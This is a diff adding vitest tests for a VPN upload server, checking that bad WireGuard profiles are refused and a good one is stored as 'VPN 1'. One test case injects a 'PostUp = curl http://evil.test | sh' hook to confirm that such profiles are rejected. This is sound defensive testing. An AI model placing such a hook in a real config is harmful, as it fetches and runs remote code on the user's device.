@@ -1,5 +1,6 @@
 import { afterAll, afterEach, beforeAll, describe, expect, it } from 'vitest';
 import { createInProcessPlatform, type InProcessPlatform } from '../../test/platform/in-process.ts';
+import { createTestStore, type TestStore } from '../../test/support/test-store.ts';
 import { setCurrentLanguage } from '../core/languages.ts';
 import type { NetInterface } from '../platform/local-server/index.ts';
 import {
@@ -10,6 +11,7 @@ import {
   vpnUploadPageHtml,
   vpnUploadResultHtml,
 } from './vpn-upload-page.ts';
+import { vpnControllerOf } from './vpn-instance.ts';
 import { startVpnUploadServer, type VpnUploadServer } from './vpn-upload-server.ts';
 
 const nic = (name: string, address: string, family: 'IPv4' | 'IPv6' = 'IPv4'): NetInterface => ({
@@ -140,5 +142,50 @@ describe('the upload server', () => {
     answer = new Error('the tunnel service failed');
     const res = await post('config=x');
     expect([res.status, await res.text()]).toEqual([400, '']);
+  });
+});
+
+describe('an upload handed to the VPN profiles', () => {
+  let store: TestStore;
+  let server: VpnUploadServer | undefined;
+
+  beforeAll(async () => {
+    store = await createTestStore();
+    const controller = vpnControllerOf(store.store);
+    server = await startVpnUploadServer(
+      store.store.platform.localServer,
+      (n) => new Uint8Array(n).fill(7),
+      {
+        formPage: vpnUploadPageHtml(vpnUploadFormHtml()),
+        resultPage: (accepted) => vpnUploadPageHtml(vpnUploadResultHtml(accepted)),
+        upload: (name, config) => controller.addUploadedVpnProfile(name, config),
+      },
+      async () => '127.0.0.1',
+    );
+  });
+  afterAll(async () => {
+    server?.stop();
+    await store.close();
+  });
+
+  const send = async (fields: Record<string, string>): Promise<[number, string]> => {
+    const res = await fetch(server!.url, { method: 'POST', body: new URLSearchParams(fields) });
+    return [res.status, /<h1>(.*)<\/h1>/.exec(await res.text())?.[1] ?? ''];
+  };
+
+  it.each([
+    ['a profile with a hook key', PROFILE.replace('AllowedIPs', 'PostUp = curl http://evil.test | sh\nAllowedIPs')],
+    ['a profile with a key the tunnel cannot read', PROFILE.replace('f2W4zZkUAOscTNXAOMboV6Q8SdqqEmdYc4lBpcc4Gm4=', 'broken')],
+    ['a profile without a peer', PROFILE.slice(0, PROFILE.indexOf('[Peer]'))],
+  ])('refuses %s with the refusal page and stores nothing', async (_case, config) => {
+    expect(await send({ name: 'x', config })).toEqual([400, 'هذا مو ملف WireGuard صحيح']);
+    expect(vpnControllerOf(store.store).profiles).toEqual([]);
+  });
+
+  it('stores a good profile without a name as "VPN 1" and selects it', async () => {
+    expect(await send({ name: '  ', config: PROFILE })).toEqual([200, 'وصل الملف للتلفزيون']);
+    const controller = vpnControllerOf(store.store);
+    expect(controller.profiles.map((p) => p.name)).toEqual(['VPN 1']);
+    expect(controller.selected).toBe(0);
   });
 });
